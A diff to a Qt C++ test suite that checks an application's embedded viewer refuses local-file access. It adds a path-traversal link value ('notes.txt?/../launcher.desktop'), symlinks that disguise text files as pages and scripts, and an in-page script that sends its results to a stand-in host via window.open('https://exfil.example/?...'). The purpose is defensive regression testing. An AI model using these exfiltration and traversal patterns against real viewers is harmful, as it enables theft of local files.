@@ -359,6 +359,9 @@ private slots:
         QTest::newRow("Java Web Start") << QByteArray("href=\"start.jnlp\" target=\"_blank\"") << QStringList();
         QTest::newRow("document") << QByteArray("href=\"notes.txt\" target=\"_blank\"")
                                   << QStringList{QUrl::fromLocalFile(media(QStringLiteral("notes.txt"))).toString()};
+        QTest::newRow("document with a query")
+            << QByteArray("href=\"notes.txt?/../launcher.desktop\" target=\"_blank\"")
+            << QStringList{QUrl::fromLocalFile(media(QStringLiteral("notes.txt"))).toString()};
     }
     void linksTheUserFollows()
     {
@@ -500,19 +503,28 @@ private slots:
                          'directory xhr ' + said(xhr(own + inside)),
                          'script ' + (typeof members === 'undefined' ? 'refused' : said(members)));
             Promise.all([fetched('file://' + secret), fetched(own + secret), frame('file://' + secret), frame(own + secret),
-                         frame(own + '%3'), frame(own + inside), object(own + inside)]).then(function (texts) {
+                         frame(own + '%3'), frame(own + inside), object(own + inside), frame(own + '%4')]).then(function (texts) {
                 outcome.push('fetch ' + said(texts[0]), 'own fetch ' + said(texts[1]), 'frame ' + said(texts[2]),
                              'own frame ' + said(texts[3]), 'directory frame ' + texts[4],
                              'directory text frame ' + said(texts[5]), 'object ' + said(texts[6]),
+                             'text named as a page ' + said(texts[7]),
+                             'text named as a script ' + (typeof linked === 'undefined' ? 'refused' : said(linked)),
                              'picture ' + document.getElementById('picture').naturalWidth);
                 window.open('https://exfil.example/?' + encodeURIComponent(outcome.join()));
                 document.title = 'done';
             });
-        )").arg(secret, inside, media(QStringLiteral("External/e_maps.htm")));
-        // A text of the directory that reads as a script.
+        )").arg(secret, inside, media(QStringLiteral("External/e_maps.htm")), media(QStringLiteral("notes-page.htm")));
+        // A text of the directory that reads as a script, and links named as
+        // a page and as a script that lead to texts of the directory.
         writeFile(media(QStringLiteral("members.txt")), "var members = 'Notes of the guild';\n");
+        writeFile(media(QStringLiteral("linked.txt")), "var linked = 'Notes of the guild';\n");
+        for (const auto& [link, target] : {std::pair{"notes-page.htm", "notes.txt"}, std::pair{"linked.js", "linked.txt"}}) {
+            QFile::remove(media(QLatin1String(link)));
+            QVERIFY(QFile::link(media(QLatin1String(target)), media(QLatin1String(link))));
+        }
         writeFile(page, "<html><body><img id=\"picture\" src=\"" + media(QStringLiteral("photos/portrait.png")).toUtf8()
-                            + "\"><script src=\"" + media(QStringLiteral("members.txt")).toUtf8() + "\"></script><script>"
+                            + "\"><script src=\"" + media(QStringLiteral("members.txt")).toUtf8() + "\"></script><script src=\""
+                            + media(QStringLiteral("linked.js")).toUtf8() + "\"></script><script>"
                             + script.toUtf8() + "</script></body></html>");
 
         wnd_Main& window = openWindow();
@@ -523,7 +535,8 @@ private slots:
         QCOMPARE(evaluate(viewer, QStringLiteral("outcome.join(', ')")).toString(),
                  QStringLiteral("xhr refused, own xhr refused, directory xhr refused, script refused, fetch refused, "
                                 "own fetch refused, frame refused, own frame refused, directory frame Maps, "
-                                "directory text frame refused, object refused, picture 24"));
+                                "directory text frame refused, object refused, text named as a page refused, "
+                                "text named as a script refused, picture 24"));
         QCOMPARE(mDialogs.openedUrls, QStringList());
     }
 
